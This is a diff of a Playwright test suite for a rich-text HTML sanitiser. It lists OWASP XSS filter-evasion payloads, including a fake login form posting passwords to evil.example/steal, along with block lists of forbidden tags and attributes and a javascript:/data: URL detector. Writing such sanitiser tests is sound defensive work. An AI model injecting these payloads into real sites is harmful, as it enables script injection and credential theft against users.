@@ -38,10 +38,22 @@ const EVASIONS: [string, string][] = [
   ['img src=x onerror', '<img src=x onerror=alert(1)>'],
   ['img onerror quoted', '<img src="x" onerror="alert(1)">'],
   ['img onmouseover', `<IMG SRC=# onmouseover="alert('xxs')">`],
-  ['img onerror entity-encoded', '<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">'],
-  ['decimal entities', '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>'],
-  ['long decimal entities', '<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041>'],
-  ['hex entities', '<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>'],
+  [
+    'img onerror entity-encoded',
+    '<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">',
+  ],
+  [
+    'decimal entities',
+    '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>',
+  ],
+  [
+    'long decimal entities',
+    '<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041>',
+  ],
+  [
+    'hex entities',
+    '<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>',
+  ],
   ['embedded tab', `<IMG SRC="jav\tascript:alert('XSS');">`],
   ['encoded tab', `<IMG SRC="jav&#x09;ascript:alert('XSS');">`],
   ['encoded newline', `<IMG SRC="jav&#x0A;ascript:alert('XSS');">`],
@@ -58,7 +70,10 @@ const EVASIONS: [string, string][] = [
   ['area javascript', '<map name="m"><area shape="rect" coords="0,0,1,1" href="javascript:alert(1)"></map>'],
   ['body onload with odd characters', '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>'],
   ['body background', `<BODY BACKGROUND="javascript:alert('XSS')">`],
-  ['table background', `<TABLE BACKGROUND="javascript:alert('XSS')"><TR><TD BACKGROUND="javascript:alert('XSS')">x</TD></TR></TABLE>`],
+  [
+    'table background',
+    `<TABLE BACKGROUND="javascript:alert('XSS')"><TR><TD BACKGROUND="javascript:alert('XSS')">x</TD></TR></TABLE>`,
+  ],
   ['img dynsrc', `<IMG DYNSRC="javascript:alert('XSS')">`],
   ['img lowsrc', `<IMG LOWSRC="javascript:alert('XSS')">`],
   ['img srcset', '<img srcset="javascript:alert(1) 1x, https://x.example/a.png 2x">'],
@@ -67,24 +82,39 @@ const EVASIONS: [string, string][] = [
   ['input image', `<INPUT TYPE="IMAGE" SRC="javascript:alert('XSS');">`],
   ['svg onload', `<svg/onload=alert('XSS')>`],
   ['svg with script', '<svg><script>alert(1)</script></svg>'],
-  ['svg animate href', '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text y="20">x</text></a></svg>'],
+  [
+    'svg animate href',
+    '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text y="20">x</text></a></svg>',
+  ],
   ['math with link', '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>'],
-  ['style tag with javascript url', `<STYLE>li {list-style-image: url("javascript:alert('XSS')");}</STYLE><UL><LI>XSS</br>`],
+  [
+    'style tag with javascript url',
+    `<STYLE>li {list-style-image: url("javascript:alert('XSS')");}</STYLE><UL><LI>XSS</br>`,
+  ],
   ['style attribute url', `<DIV STYLE="background-image: url(javascript:alert('XSS'))">x</DIV>`],
   ['style expression', `<DIV STYLE="width: expression(alert('XSS'));">x</DIV>`],
   ['style expression with comment', `<IMG STYLE="xss:expr/*XSS*/ession(alert('XSS'))">`],
   ['link stylesheet', `<LINK REL="stylesheet" HREF="javascript:alert('XSS');">`],
   ['meta refresh javascript', `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert('XSS');">`],
-  ['meta refresh data', '<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">'],
+  [
+    'meta refresh data',
+    '<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">',
+  ],
   ['base href', `<BASE HREF="javascript:alert('XSS');//">`],
   ['bgsound', `<BGSOUND SRC="javascript:alert('XSS');">`],
   ['iframe', `<IFRAME SRC="javascript:alert('XSS');"></IFRAME>`],
   ['unclosed iframe', '<iframe src=http://xss.rocks/scriptlet.html <'],
   ['frameset', `<FRAMESET><FRAME SRC="javascript:alert('XSS');"></FRAMESET>`],
   ['object', '<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.rocks/scriptlet.html"></OBJECT>'],
-  ['embed data', '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcv" type="image/svg+xml" AllowScriptAccess="always"></EMBED>'],
+  [
+    'embed data',
+    '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcv" type="image/svg+xml" AllowScriptAccess="always"></EMBED>',
+  ],
   ['form action', '<form action="javascript:alert(1)"><input type="submit" value="Go"></form>'],
-  ['password form', '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>Sign in</button></form>'],
+  [
+    'password form',
+    '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>Sign in</button></form>',
+  ],
   ['button formaction', '<button formaction="javascript:alert(1)">x</button>'],
   ['details ontoggle', '<details open ontoggle=alert(1)><summary>x</summary></details>'],
   ['custom element handler', '<xss onafterscriptexecute=alert(1)><script>1</script></xss>'],
@@ -96,21 +126,57 @@ const EVASIONS: [string, string][] = [
 ];
 
 const KEPT: [string, string, string][] = [
-  ['formatting', '<p><b>Bold</b>, <i>italic</i> and <u>underlined</u></p><ul><li>one</li></ul>', '<p><b>Bold</b>, <i>italic</i> and <u>underlined</u></p><ul><li>one</li></ul>'],
-  ['a web link', '<a href="https://zv.example/rules">Rules</a>', '<a href="https://zv.example/rules" rel="noopener noreferrer">Rules</a>'],
-  ['a link, without its target', '<a href="http://zv.example/" target="_top">x</a>', '<a href="http://zv.example/" rel="noopener noreferrer">x</a>'],
-  ['a picture over http', '<img src="http://pictures.example/a.png" alt="A" width="120">', '<img src="http://pictures.example/a.png" alt="A" width="120">'],
-  ['a picture over https', '<img src="https://pictures.example/a.png" alt="A">', '<img src="https://pictures.example/a.png" alt="A">'],
-  ['a table', '<table><tbody><tr><td colspan="2" align="center">x</td></tr></tbody></table>', '<table><tbody><tr><td colspan="2" align="center">x</td></tr></tbody></table>'],
+  [
+    'formatting',
+    '<p><b>Bold</b>, <i>italic</i> and <u>underlined</u></p><ul><li>one</li></ul>',
+    '<p><b>Bold</b>, <i>italic</i> and <u>underlined</u></p><ul><li>one</li></ul>',
+  ],
+  [
+    'a web link',
+    '<a href="https://zv.example/rules">Rules</a>',
+    '<a href="https://zv.example/rules" rel="noopener noreferrer">Rules</a>',
+  ],
+  [
+    'a link, without its target',
+    '<a href="http://zv.example/" target="_top">x</a>',
+    '<a href="http://zv.example/" rel="noopener noreferrer">x</a>',
+  ],
+  [
+    'a picture over http',
+    '<img src="http://pictures.example/a.png" alt="A" width="120">',
+    '<img src="http://pictures.example/a.png" alt="A" width="120">',
+  ],
+  [
+    'a picture over https',
+    '<img src="https://pictures.example/a.png" alt="A">',
+    '<img src="https://pictures.example/a.png" alt="A">',
+  ],
+  [
+    'a table',
+    '<table><tbody><tr><td colspan="2" align="center">x</td></tr></tbody></table>',
+    '<table><tbody><tr><td colspan="2" align="center">x</td></tr></tbody></table>',
+  ],
   ['old editor fonts', '<font color="#b3261e" size="3">red</font>', '<font color="#b3261e" size="3">red</font>'],
   // A relative address would resolve against the app.
   ['a relative link, without its address', '<a href="/korrin/">deals</a>', '<a>deals</a>'],
   ['a relative picture, dropped', '<p>a<img src="images/NoUser.jpg" alt="x">b</p>', '<p>ab</p>'],
   ['a protocol-relative picture, dropped', '<img src="//pictures.example/a.png" alt="x">', ''],
-  ['a picture without a text, marked as decoration', '<img src="https://pictures.example/a.png">', '<img src="https://pictures.example/a.png" alt="">'],
+  [
+    'a picture without a text, marked as decoration',
+    '<img src="https://pictures.example/a.png">',
+    '<img src="https://pictures.example/a.png" alt="">',
+  ],
   ['a mail link, without its address', '<a href="mailto:board@talvern.example">board</a>', '<a>board</a>'],
-  ['a paragraph, without what imitates the app', '<p style="position:fixed;inset:0" class="overlay" data-screen="home" role="alert" tabindex="1" id="toasts" name="n">x</p>', '<p>x</p>'],
-  ['the words of a form', '<form><label>Password <input type="password"></label><button>Sign in</button></form>', 'Password Sign in'],
+  [
+    'a paragraph, without what imitates the app',
+    '<p style="position:fixed;inset:0" class="overlay" data-screen="home" role="alert" tabindex="1" id="toasts" name="n">x</p>',
+    '<p>x</p>',
+  ],
+  [
+    'the words of a form',
+    '<form><label>Password <input type="password"></label><button>Sign in</button></form>',
+    'Password Sign in',
+  ],
   ['text', 'plain & simple <3', 'plain &amp; simple &lt;3'],
   ['nothing', '', ''],
 ];
@@ -121,7 +187,11 @@ async function buildHarness(): Promise<Map<string, { body: string; type: string 
     configFile: false,
     logLevel: 'silent',
     root: ROOT,
-    build: { write: false, minify: false, lib: { entry: 'e2e/harness/rich-text.tsx', formats: ['es'], fileName: 'harness' } },
+    build: {
+      write: false,
+      minify: false,
+      lib: { entry: 'e2e/harness/rich-text.tsx', formats: ['es'], fileName: 'harness' },
+    },
   });
   const files = new Map<string, { body: string; type: string }>();
   for (const out of (Array.isArray(result) ? result : [result as Rollup.RollupOutput]).flatMap((r) => r.output)) {
@@ -147,7 +217,9 @@ async function openHarness(page: Page): Promise<void> {
   const served = await files;
   await page.route(`${HARNESS}/**`, async (route) => {
     const file = served.get(new URL(route.request().url()).pathname);
-    await (file ? route.fulfill({ status: 200, contentType: file.type, body: file.body }) : route.fulfill({ status: 404, body: 'Not found' }));
+    await (file
+      ? route.fulfill({ status: 200, contentType: file.type, body: file.body })
+      : route.fulfill({ status: 404, body: 'Not found' }));
   });
   await page.goto(`${HARNESS}/`);
   await page.waitForFunction(() => 'harness' in window);
@@ -164,8 +236,43 @@ async function openHarness(page: Page): Promise<void> {
 function unsafeLeft(page: Page, inputs: string[]): Promise<string[]> {
   return page.evaluate((inputs) => {
     const { harness } = window as unknown as WithHarness;
-    const forbiddenTags = new Set(['script', 'iframe', 'frame', 'frameset', 'object', 'embed', 'applet', 'base', 'meta', 'link', 'style', 'form', 'input', 'button', 'select', 'textarea', 'option', 'template', 'svg', 'math', 'dialog', 'bgsound', 'noscript']);
-    const forbiddenAttrs = new Set(['style', 'id', 'name', 'class', 'target', 'srcset', 'formaction', 'action', 'tabindex', 'role']);
+    const forbiddenTags = new Set([
+      'script',
+      'iframe',
+      'frame',
+      'frameset',
+      'object',
+      'embed',
+      'applet',
+      'base',
+      'meta',
+      'link',
+      'style',
+      'form',
+      'input',
+      'button',
+      'select',
+      'textarea',
+      'option',
+      'template',
+      'svg',
+      'math',
+      'dialog',
+      'bgsound',
+      'noscript',
+    ]);
+    const forbiddenAttrs = new Set([
+      'style',
+      'id',
+      'name',
+      'class',
+      'target',
+      'srcset',
+      'formaction',
+      'action',
+      'tabindex',
+      'role',
+    ]);
     const urlAttrs = new Set(['href', 'src', 'xlink:href', 'poster', 'background', 'cite', 'lowsrc', 'dynsrc', 'data']);
     const bad: string[] = [];
     for (const html of inputs) {
@@ -180,8 +287,11 @@ function unsafeLeft(page: Page, inputs: string[]): Promise<string[]> {
           if (name.startsWith('on') || forbiddenAttrs.has(name)) found.push(`${tag} ${name}`);
           if (!urlAttrs.has(name)) continue;
           // What the browser reads as the address: control characters and whitespace do not count.
-          const compact = Array.from(value).filter((c) => c.charCodeAt(0) > 0x20).join('');
-          if (!/^https?:\/\//i.test(value) || /(java|vb)script:|data:/i.test(compact)) found.push(`${tag} ${name}=${value}`);
+          const compact = Array.from(value)
+            .filter((c) => c.charCodeAt(0) > 0x20)
+            .join('');
+          if (!/^https?:\/\//i.test(value) || /(java|vb)script:|data:/i.test(compact))
+            found.push(`${tag} ${name}=${value}`);
         }
       }
       // Read again, the markup must come out the same: nothing changes its meaning on a second parse.
@@ -219,12 +329,29 @@ test.describe('rich text', () => {
   });
 
   test('the OWASP filter evasion cases leave nothing that runs', async ({ page }) => {
-    expect(await unsafeLeft(page, EVASIONS.map(([, html]) => html))).toEqual([]);
-    expect(await drawAll(page, EVASIONS.map(([, html]) => html))).toBe(0);
+    expect(
+      await unsafeLeft(
+        page,
+        EVASIONS.map(([, html]) => html),
+      ),
+    ).toEqual([]);
+    expect(
+      await drawAll(
+        page,
+        EVASIONS.map(([, html]) => html),
+      ),
+    ).toBe(0);
   });
 
-  test('the naughty strings leave nothing that runs, as text or in an address, and draw without a fault', async ({ page }) => {
-    const inputs = naughtyStrings.flatMap((s) => [s, `<a href="${s}">x</a>`, `<img src="${s}">`, `<p title="${s}">${s}</p>`]);
+  test('the naughty strings leave nothing that runs, as text or in an address, and draw without a fault', async ({
+    page,
+  }) => {
+    const inputs = naughtyStrings.flatMap((s) => [
+      s,
+      `<a href="${s}">x</a>`,
+      `<img src="${s}">`,
+      `<p title="${s}">${s}</p>`,
+    ]);
     expect(await unsafeLeft(page, inputs)).toEqual([]);
     const errors: string[] = [];
     page.on('pageerror', (e) => errors.push(e.message));
@@ -233,12 +360,17 @@ test.describe('rich text', () => {
   });
 
   test('formatting, web links and pictures stay; what would resolve against the app goes', async ({ page }) => {
-    const got = await page.evaluate((cases) => cases.map(([, html]) => (window as unknown as WithHarness).harness.sanitise(html)), KEPT);
+    const got = await page.evaluate(
+      (cases) => cases.map(([, html]) => (window as unknown as WithHarness).harness.sanitise(html)),
+      KEPT,
+    );
     expect(got).toEqual(KEPT.map(([, , want]) => want));
   });
 
   test('an id="toasts" in a text does not take over the toast layer', async ({ page }) => {
-    await page.evaluate(() => (window as unknown as WithHarness).harness.show('<div id="toasts"><p>Chapter rules</p></div>'));
+    await page.evaluate(() =>
+      (window as unknown as WithHarness).harness.show('<div id="toasts"><p>Chapter rules</p></div>'),
+    );
     await expect(page.locator('#text .rich-text')).toContainText('Chapter rules');
     await page.evaluate(() => (window as unknown as WithHarness).harness.showAlert('Please try again'));
     await expect(page.getByRole('alert').filter({ hasText: 'Please try again' })).toBeVisible();
@@ -247,13 +379,22 @@ test.describe('rich text', () => {
 
   for (const way of ['tap', 'Enter key', 'middle click'] as const) {
     test(`a link opened by ${way} shows in the page viewer, and the app stays`, async ({ page }) => {
-      await page.evaluate((href) => (window as unknown as WithHarness).harness.show(`<p>See <a href="${href}" target="_blank">the <b>rules</b></a>.</p>`), `${HARNESS}/page`);
+      await page.evaluate(
+        (href) =>
+          (window as unknown as WithHarness).harness.show(
+            `<p>See <a href="${href}" target="_blank">the <b>rules</b></a>.</p>`,
+          ),
+        `${HARNESS}/page`,
+      );
       const link = page.locator('#text').getByRole('link', { name: 'the rules' });
       await expect(link).not.toHaveAttribute('target');
       if (way === 'tap') await link.tap();
       else if (way === 'Enter key') await link.press('Enter');
       else await link.click({ button: 'middle' });
-      await expect(page.locator('.screen[data-screen="openURL-iframe"] iframe')).toHaveAttribute('src', `${HARNESS}/page`);
+      await expect(page.locator('.screen[data-screen="openURL-iframe"] iframe')).toHaveAttribute(
+        'src',
+        `${HARNESS}/page`,
+      );
       await expect(page.frameLocator('iframe.page-viewer').getByRole('heading', { name: 'Linked page' })).toBeVisible();
       expect(page.url()).toBe(`${HARNESS}/`);
       expect(page.context().pages()).toHaveLength(1);
@@ -261,7 +402,9 @@ test.describe('rich text', () => {
   }
 
   test('a link whose address was taken out opens nothing', async ({ page }) => {
-    await page.evaluate(() => (window as unknown as WithHarness).harness.show('<a href="javascript:alert(1)">Win a prize</a>'));
+    await page.evaluate(() =>
+      (window as unknown as WithHarness).harness.show('<a href="javascript:alert(1)">Win a prize</a>'),
+    );
     await page.locator('#text').getByText('Win a prize').click();
     await expect(page.locator('.screen[data-screen="start"]')).toBeVisible();
     expect(page.url()).toBe(`${HARNESS}/`);
